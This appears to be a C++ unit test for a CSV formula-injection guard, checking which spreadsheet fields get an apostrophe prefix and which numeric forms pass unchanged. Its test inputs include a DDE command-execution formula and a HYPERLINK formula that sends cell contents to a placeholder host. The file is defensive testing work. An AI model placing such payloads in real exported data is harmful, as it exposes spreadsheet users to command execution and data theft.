// A CSV field a spreadsheet would evaluate gets a leading apostrophe;
// numbers, with their signs, percent signs, thousands separators or
// exponents, and plain text stay as they are.
#include <gtest/gtest.h>

#include "base/wide_text.h"
#include "writers/sheet/csv_formula_guard.h"

namespace rezirezu::sheet {
namespace {

TEST(CsvFormulaGuard, FormulasGetAnApostropheAndNumbersKeepTheirSign) {
  struct Case {
    const char16_t* text;
    const char16_t* written;
  };
  const Case cases[] = {
      {u"=1+1", u"'=1+1"},
      {u"=HYPERLINK(\"http://x/?\"&A1,\"click\")", u"'=HYPERLINK(\"http://x/?\"&A1,\"click\")"},
      {u"=cmd|' /C calc'!A0", u"'=cmd|' /C calc'!A0"},
      {u"@SUM(A1)", u"'@SUM(A1)"},
      {u"+A1", u"'+A1"},
      {u"-2+3", u"'-2+3"},
      {u"--5", u"'--5"},
      {u"\tx", u"'\tx"},
      {u"\rx", u"'\rx"},
      {u"-1,23", u"'-1,23"},      // not thousands
      {u"+1,2345.0", u"'+1,2345.0"},
      {u"-%", u"'-%"},
      // Only a whole number in scientific notation is one.
      {u"-1e", u"'-1e"},
      {u"-e5", u"'-e5"},
      {u"+1e+", u"'+1e+"},
      {u"-1e5e5", u"'-1e5e5"},
      {u"-1e5%", u"'-1e5%"},
      {u"-1e5+A1", u"'-1e5+A1"},
      {u"-1,234e5", u"'-1,234e5"},
      {u"=1e5", u"'=1e5"},
      {u"@1E5", u"'@1E5"},
      {u"-5", u"-5"},
      {u"+5", u"+5"},
      {u"-12.5", u"-12.5"},
      {u"-.5", u"-.5"},
      {u"+3.5%", u"+3.5%"},
      {u"-66.4%", u"-66.4%"},
      {u"-1,234.50", u"-1,234.50"},
      {u"+12,345,678", u"+12,345,678"},
      {u"-1e5", u"-1e5"},
      {u"+2.5E-3", u"+2.5E-3"},
      {u"-1.2e+10", u"-1.2e+10"},
      {u"-.5E7", u"-.5E7"},
      {u"-", u"-"},
      {u"+", u"+"},
      {u"", u""},
      {u"North", u"North"},
      {u"a=b", u"a=b"},
      {u" =1+1", u" =1+1"},  // a spreadsheet reads a leading blank as text
  };
  for (const Case& c : cases) {
    EXPECT_EQ(base::WideToUtf8(GuardAgainstFormula(c.text)), base::WideToUtf8(c.written))
        << base::WideToUtf8(c.text);
  }
}

}  // namespace
}  // namespace rezirezu::sheet
